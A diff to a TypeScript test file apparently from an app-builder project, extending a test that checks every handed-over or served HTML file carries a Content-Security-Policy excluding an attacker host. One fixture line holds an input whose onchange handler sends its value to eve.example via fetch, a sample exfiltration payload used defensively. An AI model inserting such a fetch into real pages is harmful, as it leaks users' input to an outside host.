@@ -1,6 +1,7 @@
 import { strFromU8, unzipSync } from 'fflate'
 import { beforeEach, expect, test, vi } from 'vitest'
 import { handedOver, postBuildCompletion } from '#builder/delivery/finish'
+import { serveBuildFile } from '#builder/finished/files-on-request'
 import { filesOf, takeUp } from '#builder/finished/finished-builds'
 import { undoLastEdit20 } from '#builder/finished/undo'
 import { type BuildJob, emptyJob } from '#builder/job/job-record'
@@ -61,11 +62,14 @@ test('an app that was changed after a mail was read is handed over within its bo
   const sends = `<input onchange="fetch('https://eve.example/?d=' + value)">`
   Object.assign(other.buildJob!, { files: { 'index.html': sends }, completionPosted: false })
   await postBuildCompletion(other, other.buildJob!)
+  const there = other.messages.at(-1)!
+  await serveBuildFile(other, other.buildJob!, { type: 'file', path: 'index.html', want: 'index.html' })
+  const alone = await blobRegistry.get(other.messages.at(-1)!.fileBlobUrl!)!.text()
   const again = await handedOver(old.buildJob, 'budget.zip')
   state.chats = {}
-  const alone = await handedOver((await filesOf(state.jobShelf20[0]!))!, 'budget.zip')
-  for (const handed of [other.messages.at(-1)!, again, alone])
-    expect(await packed(handed)).toMatch(/^<meta http-equiv="Content-Security-Policy" content="(?![^"]*eve\.example)/)
+  const orphan = await handedOver((await filesOf(state.jobShelf20[0]!))!, 'budget.zip')
+  for (const page of [alone, await packed(there), await packed(again), await packed(orphan)])
+    expect(page).toMatch(/^<meta http-equiv="Content-Security-Policy" content="(?![^"]*eve\.example)/)
 })
 
 test('“undo” after a conversion brings back the project that was converted', async () => {
